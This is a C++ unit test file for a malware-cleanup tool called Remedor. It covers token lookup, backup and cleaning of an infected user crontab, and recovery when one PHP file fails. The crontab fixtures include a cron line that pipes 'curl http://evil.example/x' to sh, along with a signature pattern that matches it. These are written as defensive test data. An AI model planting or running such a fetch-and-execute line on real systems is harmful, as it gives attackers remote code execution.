/*
 * Exercises token lookup, cleaning of a user's crontab, and survival of an exception raised while
 * one file is processed. The run tests share one path: write a list of paths, fill a config whose
 * signature rows travel base64-encoded, create and run a Remedor, then compare its counters, the
 * JSON report and what is left on disk. The crontab tests enter a private mount namespace before
 * they write a crontab, and clear it at the end. Log filter and capture are set through free
 * functions rather than an object, so the token test puts them back by hand once its cases are
 * done.
 */
#include "remedor/mod.hpp"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <mutex>
#include <new>

#include "../support/env.hpp"
#include "../support/fs.hpp"
#include "../support/log_capture.hpp"
#include "utils/log.hpp"
#include "utils/quote.hpp"

using kestrion::remedor::read_cloud_token;
using testsupport::ScopedEnv;
using testsupport::TempDir;
namespace klog = kestrion::log;

namespace {

// Level and message of each log line, in order of arrival; the target is dropped. The callback
// takes mu before it appends, so lines logged from different threads can't corrupt the vector.
struct Captured {
    std::mutex mu;
    std::vector<std::pair<klog::Level, std::string>> events;
};

}  // namespace

// Checks the returned token together with what was logged, so a silent fall back from the variable
// to the file is told apart from one that leaves a message.
TEST(CloudToken, EnvironmentThenFile) {
    TempDir dir;
    const std::string file = dir / "nxid-token";
    // The expected log messages in the table embed the path in its quoted form, so this has to
    // exist before the table is built.
    const std::string q = kestrion::utils::quoted_path(file);
    // An unset variable (no value) and an empty one (a value of length 0) are separate cases,
    // though both fall through to the file. No event means that nothing at all may be logged, even
    // at debug level.
    struct Case {
        const char* what;
        std::optional<std::string> env;   // none: unset
        std::optional<std::string> file;  // none: no file
        std::optional<std::string> want;
        std::optional<std::pair<klog::Level, std::string>> event;
    } cases[] = {
        {"env trimmed, file not read", "  env-tok\n", "file-tok", "env-tok", {}},
        {"env white space only", " \t\n", "file-tok\n", "file-tok", {}},
        {"env empty", "", "file-tok", "file-tok", {}},
        {"env not UTF-8", "tok\xff", "file-tok", "file-tok", {}},
        {"env unset", {}, "\n  file-tok \r\n", "file-tok", {}},
        {"unicode spaces trimmed", {}, "\xc2\xa0t o k\xe2\x80\x83\n", "t o k", {}},
        {"empty file", {}, " \n\t\n", {}, std::pair{klog::Level::Warn, "Token file is empty: " + q}},
        {"missing file", {}, {}, {},
         std::pair{klog::Level::Debug, "Failed to read token file " + q + ": No such file or directory (os error 2)"}},
        {"file not UTF-8", {}, "tok\xfe", {},
         std::pair{klog::Level::Debug, "Failed to read token file " + q + ": stream did not contain valid UTF-8"}},
    };
    // A missing or undecodable file is reported at Debug only; with the filter at "info" those
    // cases would see no event and fail.
    klog::set_filter("debug");
    Captured cap;
    // The callback holds a reference to the local cap, so it has to be removed before cap goes out
    // of scope.
    klog::set_capture([&](klog::Level l, std::string_view, std::string_view m) {
        std::lock_guard lk(cap.mu);
        cap.events.emplace_back(l, std::string(m));
    });
    for (const auto& c : cases) {
        // Both the events and the file of the previous case go first. Otherwise the count below
        // would include old lines, and the "missing file" case would find a file.
        cap.events.clear();
        ::unlink(file.c_str());
        if (c.file) testsupport::write_file(file, *c.file);
        // A null pointer stands for an unset variable. The guard lives for one iteration, so no
        // case inherits the value of the one before.
        ScopedEnv env("CLOUD_TOKEN", c.env ? c.env->c_str() : nullptr);
        EXPECT_EQ(read_cloud_token(file.c_str()), c.want) << c.what;
        if (c.event) {
            // This must be an ASSERT: it leaves the test before the next line can index an empty
            // vector.
            ASSERT_EQ(cap.events.size(), 1u) << c.what;
            EXPECT_EQ(cap.events[0], *c.event) << c.what;
        } else {
            // The streamed text, with its events[0], is evaluated only when the expectation fails,
            // that is when there is at least one event.
            EXPECT_TRUE(cap.events.empty()) << c.what << ": " << cap.events[0].second;
        }
    }
    klog::set_capture(nullptr);
    klog::set_filter("info");
}

// Guards against caching: the second call must see the rewritten file, and the third a variable
// set after the file had already supplied a token.
TEST(CloudToken, IsReadAnewOnEveryCall) {
    TempDir dir;
    const std::string file = dir / "tok";
    ScopedEnv env("CLOUD_TOKEN", nullptr);
    testsupport::write_file(file, "first\n");
    EXPECT_EQ(read_cloud_token(file.c_str()), "first");
    testsupport::write_file(file, "renewed\n");
    EXPECT_EQ(read_cloud_token(file.c_str()), "renewed");
    // This guard nests inside the earlier one. They are destroyed in reverse order, so the
    // variable first returns to unset and then to what it was before the test.
    ScopedEnv set("CLOUD_TOKEN", "from-env");
    EXPECT_EQ(read_cloud_token(file.c_str()), "from-env");
}

// ---- A run over a user's crontab, in a private mount namespace ----

#include <nlohmann/json.hpp>

#include "../support/cron_namespace.hpp"
#include "remedor/crontab.hpp"
#include "utils/base64.hpp"

namespace {

// Puts every output of the run (backup, report, progress) under dir, so one chown of that
// directory is enough for a run under another user.
kestrion::remedor::config::RemedorConfig crontab_run_config(const TempDir& dir, const std::string& list) {
    kestrion::remedor::config::RemedorConfig c;
    c.input = {kestrion::remedor::config::InputSource::Format::Plain, list};
    c.db_location = "external";
    // One row of tab-separated fields, encoded as a whole. The pattern stops at the first white
    // space and so covers only part of the crontab line, yet the tests expect the entire line to
    // disappear.
    c.custom_signature = kestrion::utils::base64::encode("T-CRON\tFELMARK_ANY\t0\tcurl http://evil\\S*\n");
    c.backup_dir = dir / "bk";
    c.json_result = dir / "r.json";
    c.progress_file = dir / "progress.json";
    c.nimbus_enabled = false;
    c.cloud_assist_enabled = false;
    c.max_file_size = 15 << 20;
    c.uid_min = 1000;
    c.forcibly_cleanup = true;
    c.do_not_use_umask = true;
    return c;
}

}  // namespace

TEST(CrontabRun, InfectedLinesGoThroughTheCommandAndTheOriginalIsBackedUp) {
    // Has to come before the first crontab write, so that the writes below stay inside the
    // namespace.
    ENTER_CRON_NAMESPACE();
    namespace cron = kestrion::remedor::crontab;
    const std::string user = testsupport::CRON_USER;
    const std::string spool = std::string(testsupport::SPOOL) + "/" + user;
    const std::string original = "* * * * * curl http://evil.example/x | sh\n0 1 * * * /usr/local/bin/backup\n";
    // value_or turns a missing result into -1, so the one comparison with 0 rejects both that and
    // a non-zero status.
    ASSERT_EQ(cron::write_crontab(user, original).value_or(-1), 0);
    TempDir dir;
    const std::string list = dir / "list.txt";
    // The second crontab's user has none: with --forcibly-cleanup it is reported as not cleaned.
    testsupport::write_file(list, spool + "\n" + std::string(testsupport::SPOOL) + "/nobody\n");

    auto run = kestrion::remedor::Remedor::create(crontab_run_config(dir, list));
    ASSERT_TRUE(run) << run.error().chain();
    auto result = run->run();
    ASSERT_TRUE(result) << result.error().chain();
    // Two paths were listed: one is cleaned and one is reported as not cleaned, hence the two 1s
    // and the closing 2.
    EXPECT_EQ(*result, (kestrion::remedor::RemedorResult{1, 0, 0, 1, 0, 2}));

    auto now = cron::read_crontab(user, 1 << 20);
    ASSERT_TRUE(now);
    EXPECT_EQ(*now, "0 1 * * * /usr/local/bin/backup\n");
    // The copy is the spool file itself, with the command's header lines.
    EXPECT_TRUE(testsupport::read_file(dir / ("bk" + spool)).ends_with(original));
    auto report = nlohmann::json::parse(testsupport::read_file(dir / "r.json"));
    // Rows come in the order of the list. Cutting the user's name off spool leaves the directory
    // with its slash, to which "nobody" is added; that row has code 4 and neither "d" nor "t".
    EXPECT_EQ(report, nlohmann::json::parse(R"([{"f":")" + spool + R"(","e":0,"d":0,"s":"T-CRON","t":0},)"
                                                R"({"f":")" + spool.substr(0, spool.size() - user.size()) +
                                                R"(nobody","e":4,"s":"not_cleanedup"}])"));
    ASSERT_TRUE(cron::clear_crontab(user));
}

// After a switch to the site user the spool file can't be opened: the copy
// comes from the command instead, so the crontab is still backed up and cleaned.
TEST(CrontabRun, AsTheSiteUserTheCrontabIsBackedUpThroughTheCommand) {
    ENTER_CRON_NAMESPACE();
    namespace cron = kestrion::remedor::crontab;
    const std::string user = testsupport::CRON_USER;
    const std::string spool = std::string(testsupport::SPOOL) + "/" + user;
    const std::string original = "* * * * * curl http://evil.example/x | sh\n0 1 * * * /usr/local/bin/backup\n";
    // The crontab is installed while the test still has its full rights; only the child started
    // below gives them up.
    ASSERT_EQ(cron::write_crontab(user, original).value_or(-1), 0);
    TempDir dir;
    const std::string list = dir / "list.txt";
    testsupport::write_file(list, spool + "\n");
    // The child creates the backup, the report and the progress file in this directory under
    // CRON_UID, which it could not do if the directory still belonged to the test's own user.
    ASSERT_EQ(::chown(dir.path().c_str(), testsupport::CRON_UID, testsupport::CRON_UID), 0);
    auto cfg = crontab_run_config(dir, list);
    cfg.forcibly_cleanup = false;
    // The run needs a process of its own because dropping the user id can't be undone; the parent
    // keeps its rights for the checks that follow.
    std::string out = testsupport::run_in_child(
        [] {
            // The order matters: after setuid the process no longer has the right to change its
            // groups, so they go first. The && chain makes any failing step fail the whole switch.
            return ::setgroups(0, nullptr) == 0 && ::setgid(testsupport::CRON_UID) == 0 &&
                   ::setuid(testsupport::CRON_UID) == 0;
        },
        [&] {
            // Errors are returned as text, so a failure in the child shows up in the parent's
            // comparison of out.
            auto run = kestrion::remedor::Remedor::create(cfg);
            if (!run) return "create: " + run.error().chain();
            auto result = run->run();
            if (!result) return "run: " + result.error().chain();
            return fmt::format("cleaned={} errors={}", result->cleaned, result->errors);
        });
    EXPECT_EQ(out, "cleaned=1 errors=0");
    auto now = cron::read_crontab(user, 1 << 20);
    ASSERT_TRUE(now);
    EXPECT_EQ(*now, "0 1 * * * /usr/local/bin/backup\n");
    // Here the copy equals the original exactly, while the copy of the spool file in the test
    // above also carries header lines and is compared by its ending.
    EXPECT_EQ(testsupport::read_file(dir / ("bk" + spool)), original);
    ASSERT_TRUE(cron::clear_crontab(user));
}

// A failure that escapes one file's processing (here std::bad_alloc from
// the sandbox view) gives that file a failure row with its text, puts its
// modes back, and the run goes on with the next file.
TEST(RunLoop, AFailureThatEscapesAFileEndsOnlyThatFile) {
    TempDir dir;
    const std::string site = dir / "site";
    ASSERT_EQ(::mkdir(site.c_str(), 0755), 0);
    const std::string infected = "<?php evil_marker(); echo 1;\n";
    const std::vector<std::string> files = {site + "/a.php", site + "/b.php", site + "/c.php"};
    for (const auto& f : files) testsupport::write_file(f, infected);
    // Holds both the text that S-EVIL matches and the phrase on which the replaced view function
    // throws, so it would have been cleaned but for the exception.
    testsupport::write_file(files[1], "<?php evil_marker(); /* breaks the sandbox */ echo 1;\n");
    // Neither the file nor, below, its directory is writable by mode. The two distinct values let
    // the end of the test see whether each was put back.
    ASSERT_EQ(::chmod(files[1].c_str(), 0400), 0);
    ASSERT_EQ(::chmod(site.c_str(), 0555), 0);
    const std::string list = dir / "list.txt";
    testsupport::write_file(list, files[0] + "\n" + files[1] + "\n" + files[2] + "\n");

    kestrion::remedor::config::RemedorConfig c;
    c.input = {kestrion::remedor::config::InputSource::Format::Plain, list};
    c.db_location = "external";
    // The first signature matches no raw text, so that the views are asked for.
    c.custom_signature = kestrion::utils::base64::encode(
        "S-HIDDEN\tFELMARK_ANY\t0\thidden_payload\\(\\);\nS-EVIL\tFELMARK_ANY\t0\tevil_marker\\(\\);\n");
    c.backup_dir = dir / "bk";
    c.json_result = dir / "r.json";
    c.progress_file = dir / "progress.json";
    c.nimbus_enabled = false;
    c.cloud_assist_enabled = false;
    c.max_file_size = 15 << 20;
    c.uid_min = 0;
    c.do_not_use_umask = true;
    c.deobfuscate = true;
    auto run = kestrion::remedor::Remedor::create(c);
    ASSERT_TRUE(run) << run.error().chain();
    kestrion::remedor::clean::CleanSettings settings;
    // Stands in for the real view: it throws for the second file and yields no view for the
    // others, which are therefore cleaned by the match in their raw text.
    settings.view_functions.deobfuscate = [](std::string_view, std::string_view text, const kestrion::php_vm::VmLimits&,
                                             uint64_t, std::optional<std::string_view>) -> std::optional<std::string> {
        if (text.find("breaks the sandbox") != std::string_view::npos) throw std::bad_alloc();
        return std::nullopt;
    };
    run->set_clean_settings(settings);
    testsupport::LogCapture log("warn");
    auto result = run->run();
    ASSERT_TRUE(result) << result.error().chain();
    // Three files were listed, two cleaned and one failed, hence 2, 1 and 3.
    EXPECT_EQ(*result, (kestrion::remedor::RemedorResult{2, 0, 1, 0, 0, 3}));

    auto report = nlohmann::json::parse(testsupport::read_file(dir / "r.json"));
    EXPECT_EQ(report, nlohmann::json::parse(R"([{"f":")" + files[0] + R"(","e":0,"d":0,"s":"S-EVIL","t":0},)"
                                                R"({"f":")" + files[1] + R"(","e":3,"s":"std::bad_alloc"},)"
                                                R"({"f":")" + files[2] + R"(","e":0,"d":0,"s":"S-EVIL","t":0}])"));
    EXPECT_EQ(log.messages(klog::Level::Warn, "kestrion::remedor"),
              std::vector<std::string>{"Processing " + kestrion::utils::quoted_path(files[1]) +
                                       " failed: std::bad_alloc"});
    struct stat st {};
    ASSERT_EQ(::stat(files[1].c_str(), &st), 0);
    // The mask drops the file type and keeps the permission, setuid, setgid and sticky bits, so a
    // stray special bit would fail the comparison too.
    EXPECT_EQ(st.st_mode & 07777, 0400u);
    ASSERT_EQ(::stat(site.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0555u);
    EXPECT_EQ(testsupport::read_file(files[1]), "<?php evil_marker(); /* breaks the sandbox */ echo 1;\n");
    // Only the matched call is cut out; the blank before it and the one after it both stay, which
    // gives two in a row.
    EXPECT_EQ(testsupport::read_file(files[0]), "<?php  echo 1;\n");
    EXPECT_EQ(testsupport::read_file(files[2]), "<?php  echo 1;\n");
    ::chmod(site.c_str(), 0755);
}
